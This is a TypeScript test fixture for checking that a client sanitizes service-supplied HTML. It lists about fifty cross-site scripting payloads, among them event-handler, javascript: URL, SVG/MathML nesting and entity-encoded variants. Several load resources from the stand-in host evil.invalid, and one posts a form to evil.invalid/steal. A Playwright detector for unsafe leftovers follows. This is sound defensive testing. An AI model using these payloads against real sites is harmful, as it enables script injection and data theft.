/**
 * Hostile markup the service might hand the client (rules page, ticket messages). Every entry tries to run
 * script, load something from the attacker's host, or leave an unsafe element or attribute in the page.
 * The attacker's host is `evil.invalid`, so any request to it is proof of a hole.
 */
export const ownPayloads: { title: string; payload: string }[] = [
  { title: 'script element', payload: '<script>alert(1)</script>' },
  { title: 'script with src', payload: '<script src="https://evil.invalid/x.js"></script>' },
  { title: 'img onerror', payload: '<img src=x onerror=alert(1)>' },
  { title: 'img onerror, odd spacing', payload: '<img/src="x"/onerror="alert(1)">' },
  { title: 'body onload', payload: '<body onload=alert(1)>' },
  { title: 'event attribute in capitals', payload: '<p ONMOUSEOVER="alert(1)">hover</p>' },
  { title: 'details ontoggle', payload: '<details open ontoggle=alert(1)><summary>x</summary></details>' },
  { title: 'javascript: link', payload: '<a href="javascript:alert(1)">link</a>' },
  { title: 'javascript: mixed case', payload: '<a href="JaVaScRiPt:alert(1)">link</a>' },
  {
    title: 'javascript: with entities',
    payload: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">link</a>',
  },
  { title: 'javascript: hex entities', payload: '<a href="&#x6A;avascript&#x3A;alert(1)">link</a>' },
  { title: 'javascript: with tab and newline', payload: '<a href="jav\tas\ncript:alert(1)">link</a>' },
  { title: 'javascript: leading spaces', payload: '<a href="   javascript:alert(1)">link</a>' },
  { title: 'vbscript: link', payload: '<a href="vbscript:msgbox(1)">link</a>' },
  { title: 'data: link', payload: '<a href="data:text/html,<script>alert(1)</script>">link</a>' },
  { title: 'data: html in img', payload: '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">' },
  { title: 'iframe srcdoc', payload: '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>' },
  { title: 'iframe javascript:', payload: '<iframe src="javascript:alert(1)"></iframe>' },
  { title: 'object data', payload: '<object data="https://evil.invalid/x.swf"></object>' },
  { title: 'embed src', payload: '<embed src="https://evil.invalid/x.swf">' },
  { title: 'form action', payload: '<form action="https://evil.invalid/steal"><input name=p><button>send</button></form>' },
  { title: 'button formaction', payload: '<button formaction="javascript:alert(1)">x</button>' },
  { title: 'base href', payload: '<base href="https://evil.invalid/">' },
  { title: 'meta refresh', payload: '<meta http-equiv="refresh" content="0;url=https://evil.invalid/">' },
  { title: 'link stylesheet', payload: '<link rel="stylesheet" href="https://evil.invalid/x.css">' },
  { title: 'style element import', payload: '<style>@import "https://evil.invalid/x.css";</style>' },
  { title: 'style attribute url', payload: '<p style="background:url(https://evil.invalid/bg.png)">styled</p>' },
  { title: 'style attribute expression', payload: '<p style="width:expression(alert(1))">old IE</p>' },
  { title: 'svg onload', payload: '<svg onload=alert(1)></svg>' },
  { title: 'svg script', payload: '<svg><script>alert(1)</script></svg>' },
  { title: 'svg animate href', payload: '<svg><a><animate attributeName=href values=javascript:alert(1) /><text y=20>x</text></a></svg>' },
  { title: 'svg use external', payload: '<svg><use href="https://evil.invalid/x.svg#a"/></svg>' },
  { title: 'svg foreignObject', payload: '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>' },
  { title: 'mathml href', payload: '<math><mtext><a href="javascript:alert(1)">m</a></mtext></math>' },
  {
    title: 'mathml mglyph nesting',
    payload: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  },
  { title: 'noscript breakout', payload: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">' },
  { title: 'textarea breakout', payload: '<textarea></textarea><img src=x onerror=alert(1)>' },
  { title: 'template content', payload: '<template><img src=x onerror=alert(1)></template>' },
  { title: 'comment breakout', payload: '<!--><img src=x onerror=alert(1)>-->' },
  { title: 'unclosed attribute', payload: '<img src="x" alt="a onerror=alert(1)//' },
  { title: 'srcset', payload: '<img srcset="https://evil.invalid/a.png 1x">' },
  { title: 'picture source', payload: '<picture><source srcset="https://evil.invalid/a.png"><img src="x"></picture>' },
  { title: 'video poster', payload: '<video poster="https://evil.invalid/p.png"></video>' },
  { title: 'audio onerror', payload: '<audio src=x onerror=alert(1)></audio>' },
  { title: 'input autofocus onfocus', payload: '<input autofocus onfocus=alert(1)>' },
  { title: 'marquee onstart', payload: '<marquee onstart=alert(1)>m</marquee>' },
  { title: 'dom clobbering id', payload: '<img name="getElementById" id="cookie">' },
  { title: 'xlink href', payload: '<svg><a xlink:href="javascript:alert(1)"><text y="20">x</text></a></svg>' },
  { title: 'ping tracking', payload: '<a href="https://tirsana.ir/" ping="https://evil.invalid/ping">p</a>' },
  { title: 'html entities in event', payload: '<img src=x o&#110;error=alert(1)>' },
  { title: 'null byte', payload: '<scr\u0000ipt>alert(1)</scr\u0000ipt>' },
  { title: 'nested script', payload: '<scr<script>ipt>alert(1)</scr</script>ipt>' },
  { title: 'isindex action', payload: '<isindex action="javascript:alert(1)" type=submit>' },
  { title: 'frameset', payload: '<frameset onload=alert(1)>' },
]

/**
 * The markup checks, run inside the page over every block of rendered service markup: what may never
 * remain after the client has shown it. (The client's own screens are not service markup.)
 */
export function unsafeLeftovers(): string[] {
  // Findings keep document order, an element's tag before its attributes, and one element may add
  // several: an iframe whose src is "javascript:alert(1)" gives "<iframe>" and then
  // "iframe[src=javascript:alert(1)]". The page is only read, so markup rendered after the call is
  // not seen.
  const found: string[] = []
  // A function that Playwright runs inside the page travels there as source text, so it can use
  // only what it declares itself and the page's own globals; lists moved to module level would be
  // undefined there. The names are in capitals because tagName gives them so for HTML elements of
  // an HTML document.
  const forbidden = ['SCRIPT', 'IFRAME', 'OBJECT', 'EMBED', 'FORM', 'BASE', 'FRAME', 'FRAMESET', 'LINK', 'META', 'STYLE']
  // An attribute named here is only a candidate: it is reported when its value starts with a
  // script scheme, so an ordinary https link passes.
  const urlAttributes = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'poster', 'srcset', 'background', 'cite', 'ping']
  const blocks = Array.from(document.querySelectorAll('.safe-html'))
  // Without this return, a page that never rendered its markup would give the same empty list as
  // one where nothing was found. A block that is there but has no elements in it does give an
  // empty list.
  if (blocks.length === 0) return ['no service markup on the page']
  // The selector matches descendants only, so the attributes of the block's own element are not
  // looked at. A block nested in another is walked once for each, which can repeat a finding.
  for (const el of blocks.flatMap((b) => Array.from(b.querySelectorAll('*')))) {
    const tag = el.tagName.toLowerCase()
    if (forbidden.includes(el.tagName)) found.push(`<${tag}>`)
    for (const attr of Array.from(el.attributes)) {
      // Lower case lets the comparisons below use one spelling. An SVG link's attribute keeps its
      // prefix in the name, hence "xlink:href" beside "href" in the list.
      const name = attr.name.toLowerCase()
      // Browsers ignore whitespace and control characters inside a URL's scheme.
      const value = Array.from(attr.value)
        .filter((ch) => ch.charCodeAt(0) > 32)
        .join('')
        .toLowerCase()
      // The prefix stands in for a list of event names, and the value does not matter: even an
      // empty onclick is reported.
      if (name.startsWith('on')) found.push(`${tag}[${name}]`)
      // Reported whatever it holds, since a declaration can load an address through url(); a
      // harmless colour counts too.
      if (name === 'style') found.push(`${tag}[style]`)
      // The parser has already decoded entities, and the filter above drops characters up to code
      // 32, so "jav", tab, "as", newline, "cript:alert(1)" is compared as "javascript:alert(1)".
      // The pattern is anchored, so the word later in an address does not match. The finding shows
      // this cleaned value, cut at 24 characters, not the text as written.
      if (urlAttributes.includes(name) && /^(javascript|vbscript):/.test(value)) found.push(`${tag}[${name}=${value.slice(0, 24)}]`)
      // Only a link's href is held to this: following it would open the data as a document, while
      // an img with a data: source merely tries to decode it as a picture.
      if (tag === 'a' && name === 'href' && value.startsWith('data:')) found.push('a[href=data:]')
    }
  }
  return found
}
